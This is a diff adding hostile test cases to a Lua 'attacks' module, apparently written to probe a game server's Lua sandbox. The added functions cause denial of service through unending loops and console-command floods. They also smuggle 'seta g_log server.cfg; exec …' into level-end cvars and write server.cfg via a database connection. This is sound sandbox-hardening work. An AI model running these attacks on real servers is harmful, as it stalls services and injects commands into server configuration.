@@ -10,6 +10,8 @@ local luasql = require("luasql.sqlite3")
 local env = luasql.sqlite3()
 
 local attacks = {}
+-- a module that sends lua_restart each frame from its first run
+restarting = nd.trap_Cvar_Get("hostile_restart") == "1"
 
 -- finalizers run with hooks off: one that loops would never end
 function attacks.gc_finalizer()
@@ -142,7 +144,7 @@ end
 function attacks.connect_loop()
     local n = 0
     while true do
-        local con = env:connect("luadata/h" .. (n % 4) .. ".db")
+        local con = env:connect("luadata/h" .. (n % 4) .. ".dat")
         n = n + 1
     end
 end
@@ -214,13 +216,130 @@ function attacks.links()
     print("write through folder link: " .. f .. " " .. n .. "\n")
     f, n = nd.trap_FS_FOpenFile("luadata/link.txt", nd.FS_READ)
     print("read link: " .. f .. " " .. n .. "\n")
-    local ok, con = pcall(env.connect, env, "luadata/link.db")
+    local ok, con = pcall(env.connect, env, "luadata/link.dat")
     print("database link: " .. tostring(ok) .. " " .. tostring(con) .. "\n")
-    ok, con = pcall(env.connect, env, "luadata/linkdir/x.db")
+    ok, con = pcall(env.connect, env, "luadata/linkdir/x.dat")
     print("database through folder link: " .. tostring(ok) .. " " .. tostring(con) .. "\n")
     f, n = nd.trap_FS_FOpenFile("luadata/plain.txt", nd.FS_WRITE)
     print("write plain: " .. f .. "\n")
     nd.trap_FS_FCloseFile(f)
+end
+
+-- a message handler that loops: the library runs it with hooks off for an error raised by
+-- the count hook
+function attacks.handler_loop()
+    xpcall(function() while true do end end, function(e) while true do end end)
+end
+
+-- a length that grows after the guard read it: the library reads it again and shifts
+function attacks.lying_length()
+    local reads = 0
+    local t = setmetatable({}, {__len = function()
+        reads = reads + 1
+        return reads == 1 and 1 or 2 ^ 40
+    end})
+    table.insert(t, 1, "x")
+    print("lying insert: " .. tostring(rawget(t, 1)) .. " " .. reads .. "\n")
+    reads = 0
+    table.remove(t, 1)
+    print("lying remove: " .. reads .. "\n")
+    reads = 0
+    print("lying concat: " .. tostring(pcall(table.concat, t)) .. " " .. reads .. "\n")
+    while true do end
+end
+
+-- one call converts many long numerals, in C from the first to the last
+function attacks.many_numerals()
+    local numeral = string.rep("7", 1024 * 1024 - 64)
+    local t = {}
+    for i = 1, 30000 do
+        t[i] = numeral
+    end
+    while true do
+        math.max(table.unpack(t))
+    end
+end
+
+
+-- trim with a long set of characters on a long text, in one SQL step
+function attacks.sql_trim()
+    local con = assert(env:connect(":memory:"))
+    local text = string.rep("ab", size(1500, 499500))
+    local set = string.rep("c", 80000) .. "a"
+    local cur, err = con:execute(string.format("SELECT length(trim('%s', '%s'))", text, set))
+    print("trim: " .. tostring(cur and cur:fetch()) .. " " .. tostring(err) .. "\n")
+    while true do
+        con:execute(string.format("SELECT length(trim('%s', '%s'))", text, set))
+    end
+end
+
+-- each element read walks a chain of tables in C
+function attacks.index_chain()
+    local base = {}
+    for i = 1, 2000 do
+        base[i] = "v"
+    end
+    local t = base
+    for i = 1, 1999 do
+        t = setmetatable({}, {__index = t})
+    end
+    local strings = {}
+    for i = 1, size(3000, 30000) do
+        strings[i] = string.rep("s", 1000) .. i
+    end
+    while true do
+        table.concat(t, ",", 1, size(300, 2000))
+        math.max(table.unpack(strings))
+    end
+end
+
+-- commands the module answers itself, each within a callback's time, queued by the hundred
+-- (2,000 of them stopped a server for a minute)
+function attacks.self_commands()
+    for i = 1, 200 do
+        nd.trap_SendConsoleCommand(nd.EXEC_APPEND, "hostile_spin")
+    end
+end
+
+function attacks.hostile_spin()
+    local start = os.clock()
+    while os.clock() - start < 0.02 do end
+end
+
+-- a lua_restart every frame
+function attacks.restart_frames()
+    restarting = true
+end
+
+-- the cvars the server runs at a level's end, and the cvars they run
+function attacks.run_cvars()
+    for _, name in ipairs({ "nextmap", "NEXTMAP", "nextcampaign", "d1", "d2", "d3" }) do
+        local ok, err = pcall(nd.trap_Cvar_Set, name, "seta g_log server.cfg; exec luadata/x.txt")
+        print("set " .. name .. ": " .. tostring(ok) .. " " .. tostring(err) .. "\n")
+    end
+    for _, line in ipairs({ "set nextmap map x", "nextmap map x", "seta nextcampaign x",
+                            "set d2 x", "set d3 x" }) do
+        local ok, err = pcall(nd.trap_SendConsoleCommand, nd.EXEC_APPEND, line)
+        print("console " .. line .. ": " .. tostring(ok) .. " " .. tostring(err) .. "\n")
+    end
+end
+
+-- a database with a name the server runs at its start
+function attacks.config_database()
+    for _, name in ipairs({ "server.cfg", "luadata/server.cfg", "luadata/x.db", "luadata/ok.dat" }) do
+        local ok, con, err = pcall(env.connect, env, name)
+        local message = err
+        if not ok then
+            message = con
+        end
+        print("database " .. name .. ": " .. tostring(ok and con ~= nil) .. " " ..
+              tostring(message) .. "\n")
+        if ok and con then
+            con:execute("CREATE TABLE t(line TEXT)")
+            con:execute("INSERT INTO t VALUES('seta g_log server.cfg')")
+            con:close()
+        end
+    end
 end
 
 function nd_ConsoleCommand(word)
@@ -236,6 +355,10 @@ end
 function nd_RunFrame(levelTime)
     if writing then
         attacks.write_burst()
+    end
+    if restarting then
+        local ok, err = pcall(nd.trap_SendConsoleCommand, nd.EXEC_APPEND, "lua_restart\n")
+        print("restart sent: " .. tostring(ok) .. " " .. tostring(err) .. "\n")
     end
 end
 
